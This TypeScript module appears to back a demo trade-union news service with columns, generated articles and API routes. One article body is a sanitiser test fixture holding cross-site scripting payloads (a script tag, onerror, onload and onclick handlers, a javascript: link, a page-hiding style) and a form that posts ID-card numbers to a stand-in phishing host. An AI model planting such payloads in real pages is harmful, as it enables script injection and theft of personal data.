// Union news: the columns, their pages and the articles. The columns and top news of the home
// index are the ones published in ./home; this module adds every column's full list, one
// column without news, and one article whose body carries hostile HTML for the sanitiser.
import { served } from '../hostile';
import { Hono } from 'hono';
import { ok, refuse, BAD_REQUEST } from '../envelope';
import { readFields, text } from '../fields';
import { longList } from '../bench';
import type { DemoContext, Links } from '../http';
import type { UnionEnv } from './env';
import { NEWS_COLUMNS, NEWS_TOPS, pictureSvg } from './home';

/** The service's page size for news lists. */
export const NEWS_PAGE_SIZE = 8;
/** A column the union has opened but not yet filled. */
export const EMPTY_NEWS_COLUMN = { id: 4, title: '通知公告' };
export const ALL_NEWS_COLUMNS = [...NEWS_COLUMNS, EMPTY_NEWS_COLUMN];
/** Its body holds a script, an onerror attribute, a javascript: link, a form and a frame. */
export const HOSTILE_ARTICLE_ID = 3002;
/** What the hostile body's script and handlers would set on the page's window. */
export const HOSTILE_CANARY = '__varnoloNewsCanary';

interface Article {
  id: number;
  column: number;
  title: string;
  author: string;
  date: string;
  readnum: number;
  picture: string;
  body: string;
}

const PICTURE_COLORS: Record<string, [string, string]> = {
  'news-meeting': ['#E8452C', '#A8071A'],
  'news-skill': ['#3BA0F2', '#1546A8'],
  'news-care': ['#F7B23B', '#E06A1B'],
  'news-law': ['#A77BEA', '#5B3AB0'],
  'news-health': ['#2FC48D', '#0B6B4F'],
};
const PICTURE_TITLES: Record<string, string> = {
  'news-meeting': '会议纪要',
  'news-skill': '技能风采',
  'news-care': '温暖送到家',
  'news-law': '政策解读',
  'news-health': '健康生活',
};
const PICTURES = Object.keys(PICTURE_COLORS);

export const newsPictureUrl = (links: Links, name: string) => `${links.union}/apps/news/${name}.svg`;

const HEADLINES: string[] = [
  '市总工会召开2026年工作会议 部署全年重点任务',
  '新春送温暖活动启动 首批慰问金发放到困难职工手中',
  '全市职工职业技能大赛决赛落幕 36名选手获“技术能手”称号',
  '市总工会与人社局签署合作协议 共建职工技能提升平台',
  '“工会进万家”服务月活动全面铺开',
  '户外劳动者服务站点新增42个 冬季送暖物资同步到位',
  '全市新建职工书屋30家 年内实现重点企业全覆盖',
  '市总工会开展安全生产月专项检查',
  '劳模工匠进校园 讲述奋斗故事',
  '女职工关爱行动：“两癌”筛查惠及1.2万人',
  '新就业形态劳动者入会集中行动取得阶段成效',
  '市总工会召开基层工会规范化建设推进会',
  '职工疗休养第二批名单公布',
  '产业工人队伍建设改革经验交流会召开',
  '“金秋助学”资金发放完毕 资助职工子女486名',
  '全市工会财务工作培训班举办',
  '职工法律援助服务站受理案件同比增长18%',
  '市总工会开展冬季职工健步走活动',
  '“最美职工”评选结果揭晓',
  '市总工会党组理论学习中心组召开专题学习会',
];
const GRASSROOTS: string[] = [
  '轨道交通集团举办第五届青年技能大赛',
  '港务集团工会开展职工趣味运动会',
  '高新区企业联合工会举办青年职工联谊活动',
  '市第一人民医院工会开展“护佑健康”义诊进社区',
  '环卫集团工会为一线职工送上暖心早餐',
];
// The empty title leaves id 3002 to the hostile article below.
const POLICIES: string[] = [
  '图解：职工医疗互助保障计划新规要点',
  '',
  '劳动合同到期未续签，职工权益如何保障？',
  '一图读懂带薪年休假规定',
];

const PARAGRAPHS = [
  '会议指出，各级工会要坚持以职工为中心，聚焦职工急难愁盼问题，把服务职工的各项举措落到实处，切实增强职工群众的获得感、幸福感、安全感。',
  '活动现场，工作人员为职工代表送上慰问品，详细了解大家的工作和生活情况，叮嘱大家注意安全、保重身体，并鼓励大家以饱满的热情投入到工作中。',
  '据介绍，今年以来市总工会累计投入专项资金2300余万元，覆盖全市12个区县、860余家基层工会，受益职工超过11万人次。',
  '下一步，市总工会将进一步完善服务体系，推动服务阵地向园区、楼宇、新就业形态聚集地延伸，让职工群众“找得到、用得上、离不开”。',
  '参加活动的职工纷纷表示，工会组织的关心让大家倍感温暖，一定立足岗位、爱岗敬业，为城市高质量发展贡献自己的力量。',
];

function date(index: number): string {
  const day = 28 - (index % 27);
  return `2026-12-${String(day).padStart(2, '0')}`;
}

function bodyOf(links: Links, picture: string, index: number): string {
  const pic = newsPictureUrl(links, picture);
  const [a, b, c, d] = [0, 1, 2, 3].map((k) => PARAGRAPHS[(index + k) % PARAGRAPHS.length]);
  return (
    `<p style="text-indent: 2em;">${a}</p><p><img src="${pic}" alt="现场图片" style="width: 600px;"></p>` +
    `<p style="text-indent: 2em;">${b}</p><p style="text-indent: 2em;">${c}</p>` +
    `<h3>延伸阅读</h3><p style="text-indent: 2em;">${d}</p>` +
    `<p style="text-align: right; color: #999;">（来源：<a href="https://www.example.org/">青岚市总工会</a>）</p>`
  );
}

/** A security week article that carries what a careless editor or an attacker could paste. */
function hostileBody(): string {
  const canary = `window.${HOSTILE_CANARY}`;
  return [
    '<p>网络安全宣传周期间，市总工会提醒广大职工：不要轻信“领取补贴”“积分兑换”类陌生链接，谨防个人信息泄露。</p>',
    `<script>${canary} = "script"</script>`,
    `<img src="/no-such-picture.png" onerror="${canary} = 'onerror'" alt="">`,
    `<p>常见的诈骗手法是在文章里放置<a href="javascript:${canary}='link'">点击领取补贴</a>之类的链接。</p>`,
    `<div onclick="${canary} = 'click'" onmouseover="${canary} = 'hover'">遇到可疑信息，请拨打职工服务热线12351咨询。</div>`,
    '<form action="https://phish.example/steal"><input name="idcard" placeholder="身份证号"><button>提交</button></form>',
    '<iframe src="https://phish.example/"></iframe>',
    `<svg onload="${canary} = 'svg'"><circle r="4"></circle></svg>`,
    '<style>body { display: none !important; }</style>',
    '<p>请职工朋友们相互转告，共同守护网络安全。</p>',
  ].join('');
}

/** Every article, newest first within its column. */
export function newsArticles(links: Links): Article[] {
  const articles: Article[] = [];
  const add = (column: number, titles: string[], authors: string[]) =>
    titles.forEach((title, i) => {
      const id = column * 1000 + i + 1;
      if (!title) return;
      const picture = PICTURES[(id + i) % PICTURES.length];
      articles.push({
        id,
        column,
        title,
        author: authors[i % authors.length],
        date: date(i + column),
        readnum: 120 + ((id * 37) % 900),
        picture,
        body: bodyOf(links, picture, i),
      });
    });
  add(1, HEADLINES, ['市总工会办公室', '市总工会宣传部', '']);
  add(2, GRASSROOTS, ['基层工会通讯员', '']);
  add(3, POLICIES, ['市总工会法律工作部', '']);
  articles.push({
    id: HOSTILE_ARTICLE_ID,
    column: 3,
    title: '网络安全宣传周：谨防“领取补贴”类钓鱼链接',
    author: '市总工会网信办',
    date: '2026-12-10',
    readnum: 256,
    picture: 'news-law',
    body: hostileBody(),
  });
  // Top news of the index keep their own titles, so a tap there opens the same article.
  for (const [column, tops] of Object.entries(NEWS_TOPS)) {
    for (const top of tops) {
      const found = articles.find((a) => a.id === top.id);
      if (found) Object.assign(found, { title: top.title, date: top.creattime, column: Number(column) });
    }
  }
  return articles;
}

/** Under /apps: the news pictures. */
export function newsFileRoutes() {
  const app = new Hono<UnionEnv>();
  app.get('/news/:file', (c) => {
    const name = c.req.param('file').replace(/\.svg$/, '');
    const colors = PICTURE_COLORS[name];
    if (!colors || !c.req.param('file').endsWith('.svg')) return c.notFound();
    const svg = pictureSvg({
      width: 750,
      height: 420,
      colors,
      title: PICTURE_TITLES[name],
      subtitle: '青岚市总工会',
    });
    return c.body(svg, 200, { 'Content-Type': 'image/svg+xml', 'Cache-Control': 'public, max-age=3600' });
  });
  return app;
}

/** Under /uclient/api, behind the token check. */
export function newsRoutes(ctx: DemoContext) {
  const app = new Hono<UnionEnv>();
  // Read counts grow as articles are opened, for this run of the demo.
  const reads = new Map<number, number>();

  app.get('/news/newscolumns', (c) => c.json(ok(ALL_NEWS_COLUMNS)));

  app.post('/news/newslist', async (c) => {
    const fields = await readFields(c);
    if (!fields) return c.json(refuse(BAD_REQUEST));
    const fid = text(fields, 'fid');
    const page = Math.max(Number(text(fields, 'GH_page')) || 1, 1);
    const rows = longList(
      ctx,
      newsArticles(ctx.links).filter((a) => String(a.column) === fid),
    );
    const datas = rows.slice((page - 1) * NEWS_PAGE_SIZE, page * NEWS_PAGE_SIZE).map((a) => ({
      id: a.id,
      img: newsPictureUrl(ctx.links, a.picture),
      title: a.title,
      readnum: a.readnum + (reads.get(a.id) ?? 0),
      indextime: a.date,
    }));
    return c.json(ok(datas, { total: rows.length, pagetotal: Math.ceil(rows.length / NEWS_PAGE_SIZE) }));
  });

  app.post('/news/newsone', async (c) => {
    const fields = await readFields(c);
    if (!fields) return c.json(refuse(BAD_REQUEST));
    const article = newsArticles(ctx.links).find((a) => String(a.id) === text(fields, 'id'));
    if (!article) return c.json(refuse('文章不存在或已删除'));
    reads.set(article.id, (reads.get(article.id) ?? 0) + 1);
    const { id, title, author, date, body } = article;
    return c.json(
      ok({
        id,
        title,
        author,
        readnum: article.readnum + (reads.get(id) ?? 0),
        uptime: date,
        body: served(ctx.state, body),
      }),
    );
  });

  return app;
}
